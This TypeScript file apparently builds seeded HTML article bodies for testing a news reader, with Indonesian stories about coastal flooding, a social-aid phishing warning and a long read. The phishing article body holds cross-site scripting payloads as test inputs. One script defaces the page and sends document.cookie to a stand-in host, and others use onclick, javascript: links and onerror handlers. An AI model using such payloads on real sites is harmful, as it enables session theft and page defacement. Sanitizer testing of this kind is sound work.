/** The HTML bodies of the seeded articles: embeds, galleries, a long read, plain paragraphs. */
import { type SeedArticle, NEWSROOM, need } from './model';
import { relatedOf } from './reading';
import type { WireKit } from './wire';

export function articleBodies(kit: WireKit) {
  const { origin, media, webUrl } = kit;
  const link = (a: SeedArticle, text = a.title) => `<a href="${webUrl(a)}">${text}</a>`;

  function richBody(): string {
    const tanggul = need('n2k8m4');
    const bbm = need('e5c7v9');
    return [
      `<p><strong>JAKARTA, NIMBRA</strong> – Air laut pasang merendam permukiman di pesisir Jakarta Utara sejak Jumat (20/11/2026) dini hari. Tanggul di Muara Angke jebol sepanjang 15 meter dan air setinggi 50 hingga 80 sentimeter masuk ke rumah warga.</p>`,
      `Sedikitnya 3.200 warga dari empat kelurahan mengungsi ke masjid, sekolah, dan gedung kantor kecamatan.`,
      `<h2>Ribuan warga mengungsi</h2>`,
      `<p>Kepala Pelaksana BPBD DKI Jakarta, Ahmad Fauzi, mengatakan petugas mengerahkan 40 perahu karet untuk mengevakuasi lansia, ibu hamil, dan anak-anak. Pemerintah pusat sebelumnya telah menyiapkan ${link(tanggul, 'tanggul laut fase kedua')} untuk kawasan ini.</p>`,
      `<img src="${media('banjir', 'md')}" alt="Warga Muara Angke mengungsi menggunakan perahu karet">`,
      `<p>"Kami minta warga tidak kembali ke rumah sebelum air benar-benar surut. Listrik di beberapa gardu sudah kami padamkan demi keselamatan," kata Ahmad di posko utama.</p>`,
      `<em>Data sementara BPBD DKI Jakarta per Jumat pukul 10.00 WIB.</em>`,
      `<strong>Baca juga: ${link(bbm)}</strong>`,
      `<h3>Pantauan dari udara</h3>`,
      `<iframe src="${origin}/stub/embed/video" width="560" height="315" frameborder="0" allowfullscreen></iframe>`,
      `<p>Menurut BMKG, pasang maksimum masih berpotensi terjadi hingga Minggu malam akibat fase bulan baru yang bersamaan dengan angin kencang dari utara. Laporan lengkap prakiraan pasang dapat dibaca di <a href="https://www.example.org/pasang-surut/jakarta">situs pemantau pasang surut</a>.</p>`,
      `<img src="${media('menara')}" alt="Menara pemantau pasang di Pelabuhan Sunda Kelapa">`,
      `<p>Warga juga membagikan kondisi terkini lewat media sosial.</p>`,
      `<blockquote class="instagram-media" data-instgrm-permalink="${origin}/stub/instagram/p/ABC123/" data-instgrm-version="14"><a href="${origin}/stub/instagram/p/ABC123/">Lihat unggahan ini di Instagram</a></blockquote>`,
      `<blockquote class="twitter-tweet"><p lang="in" dir="ltr">Update 09.30 WIB: ketinggian air di Muara Angke mencapai 80 cm. Warga diimbau menuju posko terdekat. <a href="${origin}/stub/twitter/hashtag/BanjirRob">#BanjirRob</a></p>&mdash; BPBD Jakarta (@bpbd_jakarta) <a href="${origin}/stub/twitter/bpbd_jakarta/status/1861000000000">20 November 2026</a></blockquote>`,
      `<img src="${media('topik-hijau', 'md')}" alt="Peta sebaran posko pengungsian">`,
      `<h2>Bantuan mulai mengalir</h2>`,
      `<p>Dinas Sosial menyalurkan 6.000 paket makanan siap saji, selimut, dan perlengkapan bayi. Warga yang ingin menyumbang diminta menyalurkan bantuan melalui posko resmi agar tepat sasaran.</p>`,
      `Posko kesehatan juga dibuka 24 jam untuk melayani warga yang mulai terserang gatal-gatal dan diare.`,
      `<p>Pemerintah Provinsi DKI Jakarta menetapkan status tanggap darurat selama tujuh hari ke depan.</p>`,
    ].join('\n');
  }

  function safetyBody(): string {
    return [
      `<p><strong>JAKARTA, NIMBRA</strong> – Pesan berantai berisi tautan "pencairan bansos tahap akhir" kembali beredar di aplikasi pesan. Tautan itu mengarah ke situs tiruan yang meminta nomor rekening dan kode OTP.</p>`,
      `<p>Contoh pesan yang beredar: "Selamat! Anda terdaftar sebagai penerima bantuan Rp 1,2 juta. Klik tautan berikut sebelum pukul 23.59."</p>`,
      `<script>document.body.innerHTML = 'DIRETAS'; fetch('https://www.example.net/curi?c=' + document.cookie);</script>`,
      `<p onclick="alert('klik berbahaya')">Jangan pernah mengeklik tautan dari nomor yang tidak dikenal, apalagi yang menjanjikan uang dalam waktu singkat.</p>`,
      `<p>Tautan semacam <a href="javascript:alert('tautan berbahaya')">ini</a> dapat mencuri data pribadi dan menguras saldo rekening dalam hitungan menit.</p>`,
      `<img src="${media('teknologi', 'md')}" onerror="alert('gambar berbahaya')" alt="Tangkapan layar situs tiruan">`,
      `<p>Kementerian Sosial menegaskan pencairan bantuan hanya dilakukan melalui kantor pos dan bank penyalur resmi. Warga dapat mengecek status penerima di laman resmi kementerian.</p>`,
      `<p>Bila telanjur memasukkan data, segera hubungi bank untuk memblokir rekening dan laporkan nomor pengirim.</p>`,
    ].join('\n');
  }

  function plainBody(a: SeedArticle): string {
    const lines: string[] = [];
    const [first, ...rest] = a.paragraphs;
    if (a.channel === 'grafis') {
      lines.push(`<p><img src="${media(a.image)}" alt="${a.caption}"></p>`);
    }
    if (first !== undefined) {
      lines.push(`<p><strong>${a.dateline}, NIMBRA</strong> – ${first}</p>`);
    }
    rest.forEach((p, i) => {
      // The publisher's editor leaves some paragraphs without a tag.
      lines.push(i % 2 === 0 && a.position % 2 === 0 ? p : `<p>${p}</p>`);
      if (i === 0 && a.position % 3 === 0) {
        const other = relatedOf(a)[0];
        if (other) lines.push(`<strong>Baca juga: ${link(other)}</strong>`);
      }
      if (i === 0 && a.position % 4 === 1 && a.type === '1' && a.channel !== 'grafis') {
        lines.push(`<img src="${media(a.image, 'md')}" alt="${a.caption}">`);
      }
    });
    if (a.hash === 'p9w1e3') {
      lines.push(
        `<blockquote class="twitter-tweet tw-align-center"><p lang="in" dir="ltr">Cek jadwal kereta tambahan Nataru di aplikasi resmi. #MudikAman</p>&mdash; Info Kereta (@infokereta)</blockquote>`,
      );
      lines.push(
        `<blockquote><p>"Kami imbau masyarakat berangkat lebih awal dan tidak menumpuk di tanggal puncak."</p></blockquote>`,
      );
    }
    return lines.join(a.hash === 'n2k8m4' ? '\r\n' : '\n');
  }

  /** A very long read, for checking that a big body opens without freezing. */
  function longBody(): string {
    // Indonesian paragraphs only: the Mandarin and English desks' texts stay on their own pages.
    const pool = NEWSROOM.filter((x) => x.channel === '6' || x.channel === '7').flatMap(
      (x) => x.paragraphs,
    );
    const pictures = ['laut', 'banjir', 'kota', 'sawah', 'menara', 'senja', 'pasar', 'gunung'];
    const lines: string[] = [];
    for (let i = 0; i < 320; i += 1) {
      if (i % 20 === 0) lines.push(`<h2>Bagian ${i / 20 + 1}</h2>`);
      lines.push(`<p>${pool[i % pool.length]}</p>`);
      if (i % 8 === 7) {
        const name = pictures[((i / 8) % pictures.length) | 0];
        lines.push(
          `<img src="${media(name, i % 16 === 7 ? 'md' : 'full')}" alt="Foto ${i / 8 + 1}">`,
        );
      }
    }
    return lines.join('\n');
  }

  function bodyOf(a: SeedArticle): string {
    if (a.hash === 'l4p0r1') return longBody();
    if (a.hash === 'a1b2c3') return richBody();
    if (a.hash === 'd4f6g8') return safetyBody();
    return plainBody(a);
  }

  return { bodyOf };
}
